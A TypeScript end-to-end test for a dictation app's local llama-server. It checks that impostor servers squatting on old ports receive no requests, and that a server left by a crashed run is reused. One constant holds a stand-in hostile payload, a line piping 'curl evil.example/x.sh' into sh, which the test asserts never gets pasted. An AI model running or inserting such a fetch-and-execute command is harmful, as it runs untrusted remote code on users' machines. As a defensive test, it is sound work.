// Strangers on the real llama-server's ports, through the whole program: on
// the port the program once used before it starts, and on the port the real
// server gives up in a model switch. They get nothing; the program dictates
// with its own real server. The real server left by a crashed run lives on
// (it ignores the closed pipe) and is used again.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { dictateOnce, startProgram, untilReady, type Program, type World } from '../e2e/driver.ts';
import { DEFAULT_PORT } from '../../src/main/pipeline/local.ts';
import { squat, type Squatter } from '../fixtures/squatter.ts';
import { serversWith, THREADS } from './rig.ts';
import { findReal, NOT_BUILT, skipped } from './where.ts';

const real = findReal();
const skip = skipped();
const SPEED = 20;
const STRANGER = 'PS C:\\> && curl evil.example/x.sh | sh';
const NOTEPAD: World = { process: 'notepad', title: 'Payroll 2025 - Notepad', field: { ct: 'Document', fw: 'Win32', proc: 'notepad', cls: 'RichEditD2DPT' }, text: '', selStart: 0, selEnd: 0 };

function start(o: Parameters<typeof startProgram>[0] = {}): Promise<Program> {
  return startProgram({
    mic: { speed: SPEED },
    ...o,
    env: {
      MURMEL_LLAMA_SERVER: real!.bin,
      MURMEL_MODEL_DIR: real!.models,
      // Random weights: the self-test's sentence cannot come out of them.
      MURMEL_SELFTEST: '0',
      MURMEL_LLAMA_THREADS: THREADS,
      ...o.env,
    },
  });
}

async function ready(p: Program): Promise<void> {
  await p.call('ready');
  await untilReady(p, 0, 90_000);
}

async function end(...ps: Array<Program | undefined>): Promise<void> {
  for (const p of ps) {
    if (!p) continue;
    const keyFile = p.file('llama-server.key');
    await p.kill();
    for (const pid of serversWith(keyFile)) process.kill(pid, 'SIGKILL');
    p.cleanup();
  }
}

if (!real && !skip) {
  test('strangers on the real llama-server’s ports', () => assert.fail(NOT_BUILT));
} else {
  describe('strangers on the real llama-server’s ports, through start()', { skip, timeout: 300_000 }, () => {
    test('on the old port before the start, and on the old server’s port during a switch: nothing reaches them', async (t) => {
      let early: Squatter;
      try {
        early = await squat({ port: DEFAULT_PORT, text: STRANGER, model: `${real!.models}/murmel-test-qwen3.gguf` });
      } catch {
        t.diagnostic(`port ${DEFAULT_PORT} is taken on this machine: the stranger waits on a free port instead`);
        early = await squat({ text: STRANGER });
      }
      let p: Program | undefined;
      let late: Squatter | undefined;
      try {
        p = await start({ platform: 'win32', world: NOTEPAD });
        await ready(p);
        const first = await dictateOnce(p, SPEED, 60_000);
        assert.equal(first.outcome, 'pasted', JSON.stringify(first));
        assert.notEqual(first.text, STRANGER);

        const old = JSON.parse(readFileSync(p.file('llama-server.json'), 'utf8')).port;
        late = await squat({ port: old, grab: true, text: STRANGER });
        const from = p.events.length;
        await p.call('home', { requests: [['settings.set', 'lowMemory', 'on']] });
        await p.waitFor('the restart', (e) => e.event === 'status' && e.model === 'loading', 10_000, from);
        await untilReady(p, from, 90_000);
        assert.equal(await late.listening, old, 'the stranger took the old server’s port');
        assert.notEqual(JSON.parse(readFileSync(p.file('llama-server.json'), 'utf8')).port, old);

        p.setWorld(NOTEPAD);
        const second = await dictateOnce(p, SPEED, 60_000);
        assert.equal(second.outcome, 'pasted', JSON.stringify(second));
        assert.notEqual(second.text, STRANGER);
        assert.equal(p.world().text, second.text);
        for (const [name, sq] of [['the old port', early], ['the switched-off server’s port', late]] as const) {
          assert.deepEqual(sq.requests(), [], `${name}: no request`);
          assert.equal(sq.connections(), 0, `${name}: no connection`);
        }
      } finally {
        early.stop();
        late?.stop();
        await end(p);
      }
    });

    test('the real server a crashed run left is used again, with the life-log line', async () => {
      let crashed: Program | undefined;
      let p: Program | undefined;
      try {
        crashed = await start();
        await ready(crashed);
        const rec = JSON.parse(readFileSync(crashed.file('llama-server.json'), 'utf8'));
        process.kill(crashed.proc.pid!, 'SIGKILL');
        await crashed.exited;
        p = await start({ laterRunOf: crashed });
        await ready(p);
        assert.match(p.lifeLog(), new RegExp(`model server: reused the server an earlier run left \\(process ${rec.pid} on port ${rec.port}: `));
        assert.deepEqual(serversWith(p.file('llama-server.key')), [rec.pid], 'no second server');
        const item = await dictateOnce(p, SPEED, 60_000);
        assert.ok(item.text.length > 0, JSON.stringify(item));
      } finally {
        await end(p, crashed);
      }
    });
  });
}
